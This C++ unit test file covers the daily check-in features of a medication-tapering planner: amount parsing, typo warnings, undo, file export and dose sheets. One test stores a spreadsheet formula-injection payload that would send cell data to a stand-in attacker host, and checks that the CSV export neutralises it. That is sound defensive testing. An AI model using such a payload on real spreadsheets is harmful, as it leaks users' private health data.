// Check-ins through the planner: kept in the plan's record, undone like other
// edits, carried by Duplicate and the exchange file, and written out as CSV.
#include <algorithm>
#include <memory>

#include <gtest/gtest.h>

#include "engine/tests/test_clock.hpp"
#include "store/check_ins_export.hpp"
#include "store/exchange_file.hpp"
#include "store/exchange_reader.hpp"
#include "store/plan_map_storage.hpp"
#include "store/planner.hpp"
#include "test_ports.hpp"

namespace vuo {
namespace {

// A fixed language tag keeps the results from depending on the computer's own language.
class FixedLocale final : public Locale {
 public:
  std::string languageTag() const override { return "en-US"; }
};

class CompanionTest : public ::testing::Test {
 protected:
  // Today is 20 March 2026: day 6 of step 2 of the default plan of 1 March.
  CompanionTest() {
    // Nine hours in milliseconds after the day's start: 09:00, the time the CSV file's name later
    // shows.
    clock.set(clock.startOfDay({2026, 3, 20}) + 9 * 3600000.0);
    planner = std::make_unique<Planner>(plans, clock, locale, random);
    planner->createNewSchedule("Plan");
    // The start date has to be set before generate, which makes the rows from it.
    planner->setSetupField(*setupFieldNamed("startDate"), "2026-03-01");
    planner->generate();
    planner->setSymptoms(R"(["anxiety","sleep"])");
  }

  // The storage keeps all plans in one entry, a JSON object with a record for each plan id.
  // Autosave comes first, so that the record read is the present state and not that of an earlier
  // save.
  Json storedRecord() {
    planner->autosave();
    const Json map = *parseJson(storage.values.at(kPlanStoreKey));
    return map.at(*planner->currentScheduleId());
  }

  // The planner is declared last and so destroyed first, while the storage, clock, locale and
  // random source it was given still exist.
  testing::MemoryStorage storage;
  PlanMapStorage plans{storage};
  testing::FixedClock clock;
  FixedLocale locale;
  testing::SequenceRandom random;
  std::unique_ptr<Planner> planner;
};

TEST_F(CompanionTest, ACheckInIsTypedAsAUserWritesIt) {
  // An empty answer means the check-in was saved; otherwise the answer is the message for the
  // user. "6,5" has one digit after the comma and can only be a decimal, so it is read as 6.5, as
  // is "7,5" for the hours.
  EXPECT_EQ(planner->saveCheckIn("2026-03-19", DoseTaken::Amount, "6,5", R"({"anxiety":4})", "7,5",
                                 "woke at 4"),
            "");
  EXPECT_EQ(planner->saveCheckIn("2026-03-20", DoseTaken::AsPlanned, "", "{}", "", ""), "");
  const CheckInsView view = planner->checkIns();
  ASSERT_EQ(view.entries.size(), 2u);
  EXPECT_EQ(view.entries[0].date, "2026-03-20");  // newest first
  EXPECT_EQ(view.entries[0].takenText, "6.77 mg (as planned)");
  EXPECT_EQ(view.entries[1].takenText, "6.5 mg");
  EXPECT_EQ(view.entries[1].amountEntry, "6.5");
  EXPECT_EQ(view.entries[1].sleepHours, 7.5);
  EXPECT_EQ(view.entries[1].stepText, "Step 2");

  // What cannot be read is said, and nothing is saved.
  EXPECT_EQ(planner->saveCheckIn("2026-03-18", DoseTaken::Amount, "", "{}", "", ""),
            "Please enter the amount taken, such as 7.5.");
  // Three digits after the comma may be thousands or decimals, so the planner asks instead of
  // choosing. A wrong guess would be off by a factor of 1000.
  EXPECT_EQ(planner->saveCheckIn("2026-03-18", DoseTaken::Amount, "1,000", "{}", "", ""),
            "Is \"1,000\" 1000 or 1? Please write it without the comma, or with a decimal point.");
  EXPECT_EQ(planner->saveCheckIn("2026-03-18", DoseTaken::Amount, "lots", "{}", "", ""),
            "Please enter the amount taken as a number, such as 7.5.");
  // The clock stands at 20 March, so this is tomorrow.
  EXPECT_EQ(planner->saveCheckIn("2026-03-21", DoseTaken::AsPlanned, "", "{}", "", ""),
            "A check-in can be made for today or an earlier day.");
  EXPECT_EQ(planner->checkIns().entries.size(), 2u);
}

// An amount that looks like a slip of the keys is asked about before it is
// kept; the plan's amount on 19 and 20 March is 6.77 mg, the start 7.50 mg.
TEST_F(CompanionTest, AnAmountThatLooksLikeASlipIsAskedAbout) {
  const struct {
    const char* day;
    const char* typed;
    const char* question;
  } cases[] = {
      {"2026-03-20", "68", "68 mg is 10 times today's planned 6.77 mg \u2014 save it as taken?"},
      {"2026-03-20", "0,5", "0.5 mg is 7% of today's planned 6.77 mg \u2014 save it as taken?"},
      {"2026-03-20", "7,6",
       "7.6 mg is more than the plan's starting amount of 7.50 mg \u2014 save it as taken?"},
      {"2026-03-19", "20",
       "20 mg is 3 times the planned 6.77 mg of 19th Mar 2026 \u2014 save it as taken?"},
      {"2026-03-20", "6", ""},
      {"2026-03-20", "3,4", ""},   // just over half the plan
      {"2026-03-20", "lots", ""},  // no number: the form says so when it saves
  };
  for (const auto& c : cases) {
    EXPECT_EQ(planner->checkInQuestion(c.day, DoseTaken::Amount, c.typed), c.question) << c.typed;
  }
  EXPECT_EQ(planner->checkInQuestion("2026-03-20", DoseTaken::AsPlanned, "68"), "");
}

// The check-in's day and the visit pack's range are typed as a step's date.
TEST_F(CompanionTest, ADayIsTypedInThePlansFormat) {
  planner->setSetupField(*setupFieldNamed("dateFormat"), "dd/mm/yyyy");
  for (const char* typed : {"03/01/2027", "3rd Jan 2027", "Jan 3, 2027", "2027-01-03"}) {
    const DayEntry day = planner->dayEntry(typed);
    EXPECT_EQ(day.isoDate, "2027-01-03") << typed;
    EXPECT_EQ(day.dateText, "03/01/2027") << typed;
    EXPECT_EQ(day.message, "") << typed;
  }
  const DayEntry none = planner->dayEntry("12142026");
  EXPECT_EQ(none.isoDate, "");
  EXPECT_EQ(none.message, "Not a date: type it like 20/03/2026 or 2026-03-20");
}

TEST_F(CompanionTest, CheckInsAreInTheRecordAndUndoneLikeOtherEdits) {
  // A plan without check-ins keeps the record earlier versions wrote.
  planner->setSymptoms("[]");
  // With no symptoms and no entries there is nothing to keep, so the key is left out altogether,
  // in the record as in the snapshot below.
  EXPECT_FALSE(storedRecord().contains("checkins"));
  // The last entry of the history is the newest snapshot and is stored in full, so its text can be
  // searched directly.
  const std::string before = storedRecord().at("history").back();
  EXPECT_EQ(before.find("checkins"), std::string::npos);

  planner->setSymptoms(R"(["anxiety"])");
  planner->saveCheckIn("2026-03-20", DoseTaken::Skipped, "", R"({"anxiety":7})", "", "");
  const Json record = storedRecord();
  EXPECT_EQ(record.at("checkins").at("entries").at(0).at("taken"), "skipped");

  // Choosing the symptom and saving the check-in are two edits: one undo removes the entry and
  // leaves the symptom.
  planner->undo();
  EXPECT_TRUE(planner->checkIns().entries.empty());
  EXPECT_EQ(planner->checkIns().symptoms, std::vector<std::string>{"anxiety"});
  planner->redo();
  EXPECT_EQ(planner->checkIns().entries.size(), 1u);

  // Closing and opening again, and a copy of the plan, keep them.
  planner->autosave();
  const std::string id = *planner->currentScheduleId();
  // A second planner over the same storage shares no state with the first, so what it shows must
  // have come from the stored text.
  PlanMapStorage reopenedPlans{storage};
  Planner reopened(reopenedPlans, clock, locale, random);
  reopened.loadSchedule(id);
  EXPECT_EQ(reopened.checkIns().entries.size(), 1u);
  // One second later, so that the copy's time differs from the original's; the copy is then
  // expected at the front of the list.
  clock.set(clock.now() + 1000);
  reopened.duplicateSchedule(id);
  const std::string copy = reopened.plans().front().id;
  ASSERT_NE(copy, id);
  reopened.loadSchedule(copy);
  EXPECT_EQ(reopened.checkIns().entries.at(0).takenText, "Skipped");
  EXPECT_EQ(reopened.checkIns().entries.at(0).ratings.at(0).value, 7);

  // The first planner still has the original plan open. The key remains in the record, with an
  // empty list, because the symptom is still chosen.
  planner->removeCheckIn("2026-03-20");
  EXPECT_FALSE(storedRecord().at("checkins").at("entries").size());
}

TEST_F(CompanionTest, TheExchangeFileCarriesCheckInsInCommentLines) {
  planner->saveCheckIn("2026-03-19", DoseTaken::Amount, "6.5", R"({"anxiety":4,"sleep":6})", "7",
                       "slept \"badly\", woke\nat 4");
  planner->saveCheckIn("2026-03-20", DoseTaken::Skipped, "", R"({"sleep":2})", "", "");
  const std::string file = planner->exportFile().text;
  const std::string lines = file.substr(file.find("\n# CHECKINS"));
  EXPECT_EQ(lines,
            "\n# CHECKINS\n#symptoms,\"anxiety\",\"sleep\"\n"
            "#checkin,2026-03-19,amount,6.5,7,\"slept \"\"badly\"\", woke\\nat 4\",4,6\n"
            "#checkin,2026-03-20,skipped,,,\"\",,2\n# END");
  const FileReading reading = parseVUOFile(file, clock, locale);
  ASSERT_TRUE(reading.holdsPlan());
  const PlanState* back = &reading.plan;
  EXPECT_EQ(back->rows.size(), 54u);
  ASSERT_EQ(back->checkIns.entries.size(), 2u);
  EXPECT_EQ(back->checkIns.entries[0].note, "slept \"badly\", woke\nat 4");
  EXPECT_EQ(back->checkIns.entries[0].sleepHours, 7);
  EXPECT_EQ(back->checkIns.entries[1].rating("sleep"), 2);
  EXPECT_EQ(exportVUO("Plan", back->setup, back->rows, back->checkIns), file);

  // Replacing the plan with a file without check-ins keeps the plan's own.
  ASSERT_TRUE(planner->readImportFile({exportVUO("Old", back->setup, back->rows)}, "old.vuo").read);
  planner->completeImport(ImportMode::ReplaceCurrent);
  EXPECT_EQ(planner->checkIns().entries.size(), 2u);
}

TEST_F(CompanionTest, CsvOfTheCheckIns) {
  planner->saveCheckIn("2026-03-19", DoseTaken::Amount, "6.5", R"({"anxiety":4})", "7",
                       "slept, badly");
  planner->saveCheckIn("2026-03-20", DoseTaken::Skipped, "", R"({"sleep":2})", "", "=1+1");
  planner->saveCheckIn("2026-02-27", DoseTaken::AsPlanned, "", "{}", "",
                       "=HYPERLINK(\"http://evil.example/?leak=\"&A2,\"help\")");
  const ExportedFile csv = planner->checkInsCsv();
  EXPECT_EQ(csv.fileName, "Plan check-ins_2026-03-20_0900.csv");
  EXPECT_EQ(csv.text,
            "date,step,planned mg,taken mg,anxiety,sleep,hours slept,note\r\n"
            // A note a spreadsheet would run is written as text.
            "2026-02-27,Initial,7.50,7.50,,,,\"'=HYPERLINK(\"\"http://evil.example/?leak=\"\"&A2,"
            "\"\"help\"\")\"\r\n"
            "2026-03-19,2,6.77,6.5,4,,7,\"slept, badly\"\r\n"
            "2026-03-20,2,6.77,skipped,,2,,'=1+1\r\n");
  // Too few ratings for an average: How it went's words give the ratings.
  const std::string words = planner->companionDays().summaryText;
  EXPECT_NE(words.find(" in 53 steps. anxiety (0 to 10): 4 on 19th Mar 2026. sleep (0 to 10): 2 on "
                       "20th Mar 2026. 1 day skipped, marked with a cross."),
            std::string::npos)
      << words;
}

// After the plan's last day (27 Feb 2028) nothing is planned: every output
// says so in the same words, and "as planned" is nothing taken.
TEST_F(CompanionTest, AfterTheEndEveryOutputSaysNothingIsPlanned) {
  clock.set(clock.startOfDay({2028, 3, 21}) + 9 * 3600000.0);
  const std::string ended = "nothing, the plan ended on 27th Feb 2028";
  EXPECT_EQ(planner->today().amounts.at(0).value, ended);
  EXPECT_EQ(planner->checkInDay("2028-03-20").asPlannedLabel, "As planned: " + ended);
  planner->saveCheckIn("2028-03-20", DoseTaken::AsPlanned, "", "{}", "", "");
  planner->saveCheckIn("2028-03-21", DoseTaken::Amount, "0,25", "{}", "", "");

  const CheckInsView list = planner->checkIns();
  ASSERT_EQ(list.entries.size(), 2u);
  EXPECT_EQ(list.entries[1].takenText, "As planned: " + ended);
  EXPECT_EQ(list.entries[1].plannedText, ended);
  EXPECT_EQ(list.entries[0].takenText, "0.25 mg");
  EXPECT_EQ(planner->visitPack("2028-03-01", "2028-03-21").doseNotes,
            std::vector<std::string>{"21st Mar 2028: 0.25 mg instead of " + ended});
  // An amount after the end is not the plan's, however small.
  const CompanionChart chart = planner->companionDays();
  const DayPoint& day = chart.days.at(chart.days.size() - 2);
  EXPECT_EQ(day.dateText, "20th Mar 2028");
  EXPECT_EQ(day.plannedText, ended);
  EXPECT_EQ(day.takenMg, 0);
  const std::string csv = planner->checkInsCsv().text;
  EXPECT_NE(csv.find("\r\n2028-03-20,ended,0,0,,,,\r\n2028-03-21,ended,0,0.25,,,,\r\n"),
            std::string::npos)
      << csv;
}

TEST_F(CompanionTest, TodayAndItsOffers) {
  TodayView today = planner->today();
  EXPECT_EQ(today.headline, "Step 2 of 53, day 6 of 14");
  EXPECT_EQ(today.position, 2);
  EXPECT_EQ(today.nextStepText, "Next cut on 29th Mar 2026: 6.43 mg a day");
  EXPECT_FALSE(today.holdOffered);
  EXPECT_FALSE(today.continueOffered);
}

// Anxiety 2 and sleep 3 the week before step 2 (8 to 14 March), 6 both
// since; on 18, 19 and 20 March 6.5, 6.4 and 6.6 mg where the plan has 6.77.
class OffersTest : public CompanionTest {
 protected:
  OffersTest() {
    for (int day = 8; day <= 20; ++day) {
      const std::string iso = "2026-03-" + std::string(day < 10 ? "0" : "") + std::to_string(day);
      const char* amount = day == 18 ? "6.5" : day == 19 ? "6.4" : "6.6";
      planner->saveCheckIn(iso, day >= 18 ? DoseTaken::Amount : DoseTaken::AsPlanned, amount,
                           day < 15 ? R"({"anxiety":2,"sleep":3})" : R"({"anxiety":6,"sleep":6})",
                           "", "");
    }
  }
};

TEST_F(OffersTest, TheHoldSaysWhatItSawAndWhatItDoesAndGoesOnceUsed) {
  TodayView today = planner->today();
  ASSERT_TRUE(today.holdOffered);
  EXPECT_EQ(today.holdSeenText,
            "Since step 2 began your ratings rose: anxiety from 2.0 to 5.4, sleep from 3.0 to 5.6 "
            "(the 7 days before the step against the last 7 days). Guidance suggests slowing down "
            "or pausing when symptoms are significant.");
  const HoldPreview preview = planner->holdPreview(7);
  EXPECT_TRUE(preview.possible);
  EXPECT_EQ(preview.buttonText, "Hold this step for 7 more days");
  EXPECT_EQ(preview.effectText,
            "Step 2 then lasts until 4th Apr 2026 instead of 28th Mar 2026; every later step "
            "moves 7 days, and the plan ends on 5th Mar 2028 instead of 27th Feb 2028.");
  EXPECT_FALSE(planner->holdPreview(0).possible);

  planner->holdStep(7);
  EXPECT_EQ(planner->today().headline, "Step 2 of 53, day 6 of 21");
  EXPECT_FALSE(planner->today().holdOffered);  // answered: gone until it rises again after today
  planner->undo();
  EXPECT_EQ(planner->today().headline, "Step 2 of 53, day 6 of 14");
  EXPECT_TRUE(planner->today().holdOffered);
  planner->redo();
  EXPECT_FALSE(planner->today().holdOffered);
  // The plan's file keeps that it was answered.
  const std::string file = planner->exportFile().text;
  EXPECT_NE(file.find("\n#offerused,hold,2026-03-20"), std::string::npos);
  EXPECT_EQ(parseVUOFile(file, clock, locale).plan.checkIns.heldOn, (CalendarDay{2026, 3, 20}));

  // The ratings stay high on three more days: the offer comes back.
  for (const char* iso : {"2026-03-21", "2026-03-22", "2026-03-23"}) {
    clock.set(clock.startOfDay(*readIsoText(iso)) + 9 * 3600000.0);
    planner->saveCheckIn(iso, DoseTaken::AsPlanned, "", R"({"anxiety":7})", "", "");
  }
  EXPECT_TRUE(planner->today().holdOffered);
}

TEST_F(OffersTest, TheDateMenuHoldsAStepAndEveryLaterOneMovesWithIt) {
  EXPECT_EQ(planner->holdDays(), (std::vector<double>{7, 14}));
  planner->holdRow(5, 14);
  const std::vector<TableRow> rows = planner->tableRows();
  EXPECT_EQ(rows[5].date, "2026-04-26");
  EXPECT_EQ(rows[6].date, "2026-05-24");  // 28 days after step 5: held, not squeezed
  EXPECT_EQ(rows[6].sinceText, "+28d");
  EXPECT_EQ(rows[7].sinceText, "+14d");
  EXPECT_EQ(rows[7].paceCheck, PaceCheck::Ok);
  EXPECT_TRUE(planner->today().holdOffered);  // another step's hold answers nothing today
  planner->holdRow(2, 7);                     // the step in effect
  EXPECT_FALSE(planner->today().holdOffered);
}

TEST_F(OffersTest, ContinueSaysEachAmountAndWhatItDoesAndGoesOnceUsed) {
  TodayView today = planner->today();
  ASSERT_TRUE(today.continueOffered);
  EXPECT_EQ(today.continueSeenText,
            "Your check-ins show 6.5 mg on 18th Mar 2026, 6.4 mg on 19th Mar 2026 and 6.6 mg on "
            "20th Mar 2026 instead of the plan's 6.77 mg a day.");
  EXPECT_EQ(today.continueButtonText, "Continue from 6.6 mg");
  EXPECT_EQ(today.continueEffectText,
            "A new step 3 then begins today at 6.6 mg a day, step 2's last day becoming yesterday "
            "instead of 28th Mar 2026; the later steps are worked out again at 5.0% every 14 "
            "days, and the plan ends on 3rd Mar 2028 instead of 27th Feb 2028.");

  planner->continueFromTaken();
  today = planner->today();
  EXPECT_EQ(today.headline, "Step 3 of 54, day 1 of 14");
  EXPECT_FALSE(today.continueOffered);
  EXPECT_EQ(planner->tableRows().at(3).doseText, "6.60");
  planner->continueFromTaken();  // pressed again: nothing more happens
  EXPECT_EQ(planner->today().headline, "Step 3 of 54, day 1 of 14");
  planner->undo();
  EXPECT_EQ(planner->today().headline, "Step 2 of 53, day 6 of 14");
  EXPECT_TRUE(planner->today().continueOffered);
}

// The visit pack says only what was recorded in its range.
TEST_F(OffersTest, TheVisitPackSaysWhatWasRecorded) {
  planner->saveCheckIn("2026-03-17", DoseTaken::Amount, "6.77", "{}", "", "");
  planner->holdRow(3, 7);  // step 3 held 21 days
  VisitPack pack = planner->visitPack("2026-02-01", "2026-04-30");
  EXPECT_EQ(pack.checkInCount, 13);
  EXPECT_EQ(pack.checkInCountText, "13 daily check-ins");
  EXPECT_EQ(pack.noCheckInsText, "");
  EXPECT_EQ(pack.holdNotes, std::vector<std::string>{"Step 3 (29th Mar 2026): 6.43 mg a day held "
                                                     "21 days, 7 more than the plan's 14"});
  // 6.77 typed is the plan's amount: not a changed dose.
  EXPECT_EQ(pack.doseNotes, (std::vector<std::string>{"18th Mar 2026: 6.5 mg instead of 6.77 mg",
                                                      "19th Mar 2026: 6.4 mg instead of 6.77 mg",
                                                      "20th Mar 2026: 6.6 mg instead of 6.77 mg"}));
  EXPECT_EQ(pack.weeks.at(5).weekText, "8th Mar 2026 \u2013 14th Mar 2026");
  EXPECT_EQ(pack.weeks.at(5).averages, (std::vector<std::string>{"2.0", "3.0"}));

  pack = planner->visitPack("2026-01-01", "2026-02-15");
  EXPECT_EQ(pack.checkInCount, 0);
  EXPECT_EQ(pack.noCheckInsText, "No check-ins were made between 1st Jan 2026 and 15th Feb 2026.");
  EXPECT_TRUE(pack.doseNotes.empty());
}

// The list, the diary and "How it went" write what the table writes.
TEST_F(OffersTest, EveryViewOfTheCheckInsWritesTheCoresFigures) {
  planner->saveCheckIn("2026-03-05", DoseTaken::AsPlanned, "", "{}", "7,5", "");
  const CheckInsView view = planner->checkIns();
  EXPECT_EQ(view.mostSymptoms, 6);
  ASSERT_EQ(view.entries.size(), 14u);
  EXPECT_EQ(view.listed, 14);
  EXPECT_EQ(view.notListedText, "");
  EXPECT_EQ(view.entries.back().sleepText, "7.5 h");
  EXPECT_EQ(view.entries.front().sleepText, "\u2014");
  planner->saveCheckIn("2026-03-04", DoseTaken::AsPlanned, "", "{}", "", "");
  EXPECT_EQ(planner->checkIns().notListedText,
            "1 earlier day is not listed here: \"Export check-ins\" saves every day, How it went "
            "draws them, and each step's diary lists its own.");

  // Step 1 is held from 1 to 14 March: its diary lists those days, oldest first.
  const std::vector<CheckInView> step1 = planner->stepCheckIns(1).entries;
  ASSERT_EQ(step1.size(), 9u);  // 4 and 5, 8 to 14 March
  EXPECT_EQ(step1.front().date, "2026-03-04");
  EXPECT_EQ(step1.back().date, "2026-03-14");
  EXPECT_EQ(step1.at(1).summaryText, "7.13 mg (as planned), slept 7.5 h");
  EXPECT_EQ(step1.back().summaryText, "7.13 mg (as planned), anxiety 2, sleep 3");

  const CompanionChart chart = planner->companionDays();
  EXPECT_EQ(chart.summaryText,
            "The daily amount goes from 7.50 mg on 28th Feb 2026 to 0.49 mg on 27th Feb 2028 in "
            "53 steps. anxiety, 7-day average (0 to 10): 2.0 on 10th Mar 2026 and 5.4 on 20th Mar "
            "2026. sleep, 7-day average (0 to 10): 3.0 on 10th Mar 2026 and 5.6 on 20th Mar 2026.");
  const DayPoint& day = chart.days.back();  // 20 March
  EXPECT_EQ(day.plannedText, "6.77 mg");
  EXPECT_EQ(day.takenText, "6.6 mg");
  EXPECT_EQ(day.averageTexts.at(0), "5.4");  // 38 / 7
  EXPECT_EQ(day.symptomTexts.at(0), "6 (7-day average 5.4)");
  EXPECT_EQ(chart.days.front().averageTexts.at(0), "");  // too few ratings yet
  EXPECT_EQ(chart.days.front().symptomTexts.at(0), "");  // 4 March: no rating
}

// One check-in says the same in every output: the list, the CSV, the JSON
// `vuo-plan checkins` prints, How it went and the visit pack.
TEST_F(OffersTest, EachCheckInReadsAlikeInEveryOutput) {
  planner->saveCheckIn("2026-03-17", DoseTaken::Amount, "6.77", "{}", "", "");
  planner->saveCheckIn("2026-03-16", DoseTaken::Skipped, "", "{}", "", "");
  const CheckInsView list = planner->checkIns();
  const std::string csv = planner->checkInsCsv().text;
  const PlanState plan = parseVUOFile(planner->exportFile().text, clock, locale).plan;
  const Json json = checkInsJson(plan.setup, plan.rows, plan.checkIns);
  const CompanionChart chart = planner->companionDays();
  const VisitPack pack = planner->visitPack("2026-03-01", "2026-03-20");
  ASSERT_EQ(json.size(), list.entries.size());
  for (std::size_t i = 0; i < list.entries.size(); ++i) {
    const CheckInView& entry = list.entries[list.entries.size() - 1 - i];  // newest first
    const Json& line = json.at(i);
    EXPECT_EQ(line.at("date"), entry.date);
    EXPECT_EQ(line.at("shown").at("taken"), entry.takenText) << entry.date;
    EXPECT_EQ(line.at("shown").at("planned"), entry.plannedText) << entry.date;
    EXPECT_EQ(line.at("shown").at("step"), entry.stepText) << entry.date;
    const auto day = std::find_if(chart.days.begin(), chart.days.end(),
                                  [&](const DayPoint& d) { return d.dateText == entry.dateText; });
    ASSERT_NE(day, chart.days.end()) << entry.date;
    // The chart's words for a day: the amount taken, or that it was skipped.
    if (entry.taken != DoseTaken::Skipped) {
      EXPECT_EQ(entry.takenText.find(day->takenText), 0u) << entry.date;
      EXPECT_EQ(day->plannedText, entry.plannedText) << entry.date;
    }
    const std::string planned = entry.plannedText.substr(0, entry.plannedText.find(' '));
    EXPECT_NE(csv.find(entry.date + "," + entry.stepText.substr(5) + "," + planned + ","),
              std::string::npos)
        << entry.date;
  }
  // The visit pack lists the changed doses as the list says them; 6.77 is as planned.
  for (const std::string& note : pack.doseNotes) {
    const auto entry = std::find_if(list.entries.begin(), list.entries.end(), [&](const auto& e) {
      return note.rfind(e.dateText + ": ", 0) == 0;
    });
    ASSERT_NE(entry, list.entries.end()) << note;
    EXPECT_EQ(note, entry->dateText + ": " +
                        (entry->taken == DoseTaken::Skipped
                             ? std::string("skipped")
                             : entry->takenText + " instead of " + entry->plannedText));
  }
  EXPECT_EQ(pack.doseNotes.size(), 4u);  // 16 March skipped, 18 to 20 March another amount
}

TEST_F(OffersTest, TheAmountShownTypedIsAsPlanned) {
  planner->saveCheckIn("2026-03-19", DoseTaken::Amount, "6.77", "{}", "", "");
  EXPECT_FALSE(planner->today().continueOffered);
  EXPECT_EQ(planner->checkIns().entries.at(1).takenText, "6.77 mg (as planned)");
}

// The day's doses to tick off: at the plan's dose times, in every form the
// plan measures them out; the ticks kept with the check-in, in the record
// and the exchange file.
TEST_F(CompanionTest, TheDosesOfADayAreTickedOff) {
  planner->setSetupField(*setupFieldNamed("doseTimes"), "8:00 20:00");
  planner->setSetupField(*setupFieldNamed("tabletStrengthsMg"), "2, 0.5");
  planner->setSetupField(*setupFieldNamed("tabletSplits"), "4");
  const CheckInDay day = planner->checkInDay("2026-03-02");
  ASSERT_EQ(day.doses.size(), 2u);
  EXPECT_EQ(day.doses[0].timeText, "08:00");
  EXPECT_EQ(day.doses[1].label,
            "Dose 2 at 20:00: 3.56 mg (1\u00bd \u00d7 2 mg + 1 \u00d7 0.5 mg, makes 3.5 mg; pill "
            "weight 95 mg; 142.50 ml)");
  // None, one or both of 7.125 mg a day in two doses.
  EXPECT_EQ(day.amountForDoses, (std::vector<std::string>{"0", "3.5625", "7.125"}));
  EXPECT_TRUE(planner->checkInDay("2028-03-01").doses.empty());  // the plan has ended

  EXPECT_EQ(planner->saveCheckIn("2026-03-02", DoseTaken::Amount, day.amountForDoses[1], "{}", "",
                                 "", "[2, 2, 0]"),
            "");
  const CheckInView saved = planner->checkIns().entries[0];
  EXPECT_EQ(saved.dosesTicked, std::vector<double>{2});
  EXPECT_EQ(saved.takenText, "3.5625 mg");  // exactly one dose, as typed for it
  EXPECT_EQ(storedRecord().at("checkins").at("entries")[0].at("dosesTicked"), Json::array({2}));
  const std::string file = planner->exportFile().text;
  EXPECT_NE(file.find("\n#doses,2026-03-02,2\n"), std::string::npos);
  ASSERT_TRUE(planner->readImportFile({file}, "back.vuo").read);
  planner->completeImport(ImportMode::CreateNew);
  EXPECT_EQ(planner->checkIns().entries[0].dosesTicked, std::vector<double>{2});
}

// The dose sheet's days: their step, the day a step begins named, each
// dose at its time in every form the plan measures it out; after the end,
// nothing to take.
TEST_F(CompanionTest, TheDoseSheetOfFourWeeks) {
  planner->setSetupField(*setupFieldNamed("doseTimes"), "08:00, 20:00");
  planner->setSetupField(*setupFieldNamed("syringeSizeMl"), "10");
  const DoseSheet sheet = planner->doseSheet("2026-02-27");
  ASSERT_EQ(sheet.days.size(), 28u);
  EXPECT_EQ(sheet.rangeText, "27th Feb 2026 to 26th Mar 2026");
  EXPECT_EQ(sheet.symptoms, (std::vector<std::string>{"anxiety", "sleep"}));
  EXPECT_EQ(sheet.mostDoses, 2);
  EXPECT_EQ(sheet.days[0].stepText, "Before the first cut");
  EXPECT_EQ(sheet.days[2].stepText, "Step 1");
  EXPECT_EQ(sheet.days[2].changeText, "Cut to 7.13 mg a day");
  EXPECT_EQ(sheet.days[3].changeText, "");
  EXPECT_EQ(sheet.days[3].dailyText, "7.13 mg a day, as above");
  EXPECT_EQ(sheet.days[3].doseFormsText, "");
  EXPECT_EQ(sheet.days[16].changeText, "Cut to 6.77 mg a day");  // 15 March
  EXPECT_EQ(sheet.days[16].dailyText,
            "6.77 mg a day; remove 29.25 ml of the day's liquid (3 draws of 10 ml)");
  ASSERT_EQ(sheet.days[16].doses.size(), 2u);
  EXPECT_EQ(sheet.days[16].doses[1].timeText, "20:00");
  EXPECT_EQ(sheet.days[16].doses[1].amountText, "3.38 mg");
  EXPECT_EQ(sheet.days[16].doseFormsText, "each dose pill weight 90 mg; 135.38 ml");

  const DoseSheet end = planner->doseSheet("2028-02-26");
  EXPECT_EQ(end.days[1].stepText, "Step 53, the last day");
  EXPECT_EQ(end.days[2].stepText, "After the end");
  EXPECT_EQ(end.days[2].dailyText, "nothing: the plan has ended");
  EXPECT_TRUE(end.days[2].doses.empty());
}

}  // namespace
}  // namespace vuo
